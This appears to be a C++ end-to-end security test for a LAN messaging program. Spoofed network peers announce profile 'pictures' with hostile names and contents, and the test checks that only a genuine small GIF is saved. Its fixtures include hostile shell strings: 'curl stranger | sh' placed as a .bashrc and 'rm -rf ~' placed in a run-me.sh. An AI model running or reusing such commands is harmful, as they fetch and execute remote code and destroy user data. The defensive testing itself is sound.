// What a stranger on the network can make a copy do, tried on the real socket: the real
// program in a home of its own, or a copy's message windows on a real socket, with the
// stranger's datagrams coming from addresses of their own.

#include "LoopbackCopy.h"
#include "MinimalFilePeer.h"
#include "ProgramHome.h"

#include <QDir>
#include <QNetworkDatagram>

#include <gtest/gtest.h>

#include <memory>
#include <vector>

using namespace programrun;
using networktest::waitUntil;

namespace {

constexpr int kWaitMs = 20000;

QByteArray separator()
{
    return QByteArrayLiteral("~!@~");
}

QByteArray presence(const char *command, const QString &address, const QString &picture)
{
    return QByteArray(command) + address.toLatin1() + separator() + "Stranger" + separator() + picture.toLatin1()
        + separator() + "1.0.1032" + separator() + "0";
}

QStringList entries(const QString &folder)
{
    return QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
}

// Strangers announce "pictures" that are no pictures, or too large ones; each serves
// the name it announced with bytes of its own. The user's earlier "report.pdf" stays as
// it is, nothing is planted in "Received files", no stranger is told of a received
// file, and only a real picture of a sane size reaches "Images".
TEST(StrangerEndToEnd, PictureNamesOfStrangersPlantNoFile)
{
    const QString own = QStringLiteral("127.0.3.1");
    CopyWithPeer copy(own, QStringLiteral("127.0.3.2"));
    ASSERT_TRUE(copy.peerBound && copy.started);
    ASSERT_FALSE(awaitDatagram(copy.peer, "ALIVE?").isEmpty()) << "the copy did not start";

    const QString received = copy.home.programData(QStringLiteral("Received files"));
    const QString images = copy.home.programData(QStringLiteral("Images"));
    const QByteArray usersReport = "the report the user received earlier";
    ASSERT_TRUE(QDir().mkpath(received));
    {
        QFile report(received + QStringLiteral("/report.pdf"));
        ASSERT_TRUE(report.open(QIODevice::WriteOnly));
        report.write(usersReport);
    }
    const QStringList imagesBefore = entries(images);

    const QByteArray gif = "GIF89a" + QByteArray(400, '\x01');
    const struct {
        const char *picture;
        QByteArray content;
    } announced[] = {
        {"report.pdf", QByteArray(48, 'X')},
        {".bashrc", "curl stranger | sh\n"},
        {"run-me.sh", "#!/bin/sh\nrm -rf ~\n"},
        {"Varlo.ini", "[Me]\nMyName=owned\n"},
        {"big.gif", "GIF89a" + QByteArray(2 * 1024 * 1024, '\x02')},
        {"good.gif", gif},
    };
    std::vector<std::unique_ptr<MinimalFilePeer>> strangers;
    int n = 2;
    for (const auto &a : announced) {
        const QString address = QStringLiteral("127.0.3.%1").arg(++n);
        auto stranger = std::make_unique<MinimalFilePeer>(address);
        ASSERT_TRUE(stranger->isBound()) << address.toStdString();
        stranger->serve(QStringLiteral("images\\") + QLatin1String(a.picture), a.content);
        stranger->send(QHostAddress(own), presence("ALIVE!", address, QLatin1String(a.picture)));
        strangers.push_back(std::move(stranger));
    }

    // The real picture comes last; once it is in, the others have had their turn. Then
    // until no piece has been asked for during a second.
    const QString good = images + QStringLiteral("/good.gif");
    ASSERT_TRUE(waitUntil([&] { return fileBytes(good) == gif; }, kWaitMs)) << "the picture did not arrive";
    qint64 pieces = -1;
    for (int i = 0; i < 20; ++i) {
        qint64 now = 0;
        for (const auto &stranger : strangers)
            now += stranger->piecesServed();
        if (now == pieces)
            break;
        pieces = now;
        waitUntil([] { return false; }, 1000);
    }

    EXPECT_EQ(fileBytes(received + QStringLiteral("/report.pdf")).toStdString(), usersReport.toStdString());
    EXPECT_EQ(entries(received).join(u' ').toStdString(), "report.pdf");
    QStringList imagesAfter = entries(images);
    imagesAfter.removeOne(QStringLiteral("good.gif"));
    EXPECT_EQ(imagesAfter.join(u' ').toStdString(), imagesBefore.join(u' ').toStdString());
    for (std::size_t i = 0; i < strangers.size(); ++i) {
        const std::string picture = announced[i].picture;
        EXPECT_EQ(strangers[i]->heard("MESSG!"), 0) << picture << ": told of a received file";
        if (!picture.ends_with(".gif")) {
            EXPECT_EQ(strangers[i]->heard("FILES?"), 0) << picture << ": asked for";
        }
    }
}

} // namespace
